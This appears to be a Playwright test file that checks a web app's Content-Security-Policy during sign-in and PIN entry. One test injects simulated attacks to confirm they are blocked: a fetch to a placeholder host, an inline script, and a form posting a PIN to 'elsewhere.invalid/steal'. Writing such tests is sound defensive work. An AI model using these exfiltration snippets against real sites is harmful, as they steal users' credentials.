import { expect, test } from './fixtures';

import { signIn, typePin, watchConsole } from './journeys';
import { APP, gotoApp, serverControl, SERVER } from './support';

// The built app's Content-Security-Policy: requests only to the API and the
// speed-test origin, scripts only from the app. A road through sign-in and
// home (pictures, fonts, requests, the speed test) must not trip it.

const violations = (lines: string[]) => lines.filter((l) => l.includes('Content Security Policy'));

test.beforeEach(async () => {
  await serverControl.reset();
});

test('the policy names the API origin, and sign-in to home runs without a violation', async ({ page }) => {
  const logs = watchConsole(page);
  await gotoApp(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain(`connect-src 'self' ${new URL(SERVER).origin}`);
  // Scripts from the app, and the one inline script: the loader that fetches the app's code.
  const inline = await page.evaluate(async () => {
    const bodies = [...document.querySelectorAll('script:not([src])')].map((s) => s.textContent ?? '');
    const digest = async (text: string) =>
      btoa(
        String.fromCharCode(
          ...new Uint8Array(await crypto.subtle.digest('SHA-256', new TextEncoder().encode(text))),
        ),
      );
    return Promise.all(bodies.map(digest));
  });
  expect(inline).toHaveLength(1);
  expect(policy).toContain(`script-src 'self' 'sha256-${inline[0]}';`);
  expect(policy).toContain("object-src 'none'");
  expect(policy).toContain("base-uri 'none'");
  expect(policy).toContain("form-action 'none'");

  await signIn(page);
  await typePin(page, 'create-pin-page', '1234');
  await expect(page.getByTestId('home-market-1').filter({ visible: true })).toBeVisible({ timeout: 15_000 });
  await expect(page.getByTestId('home-banner-slide').first()).toBeVisible();
  expect(violations(logs)).toEqual([]);
});

test('a request to another origin, an injected inline script and a form sent away are refused', async ({
  page,
}) => {
  const logs = watchConsole(page);
  await gotoApp(page);
  const outcome = await page.evaluate(async () => {
    const fetched = await fetch('https://elsewhere.invalid/collect').then(
      () => 'sent',
      () => 'refused',
    );
    const script = document.createElement('script');
    script.textContent = 'window.injected = true';
    document.body.append(script);
    // A form placed by a page fault, e.g. a phishing overlay, that would post the fields away.
    const form = document.createElement('form');
    form.action = 'https://elsewhere.invalid/steal';
    form.method = 'post';
    form.innerHTML = '<input name="mpin" value="1234" />';
    document.body.append(form);
    form.submit();
    return { fetched, injected: (window as unknown as { injected?: boolean }).injected ?? false };
  });
  expect(outcome).toEqual({ fetched: 'refused', injected: false });
  await expect.poll(() => violations(logs).some((l) => l.includes('form-action'))).toBe(true);
  expect(page.url()).toBe(APP + '/');
  expect(violations(logs).length).toBeGreaterThanOrEqual(3);
});
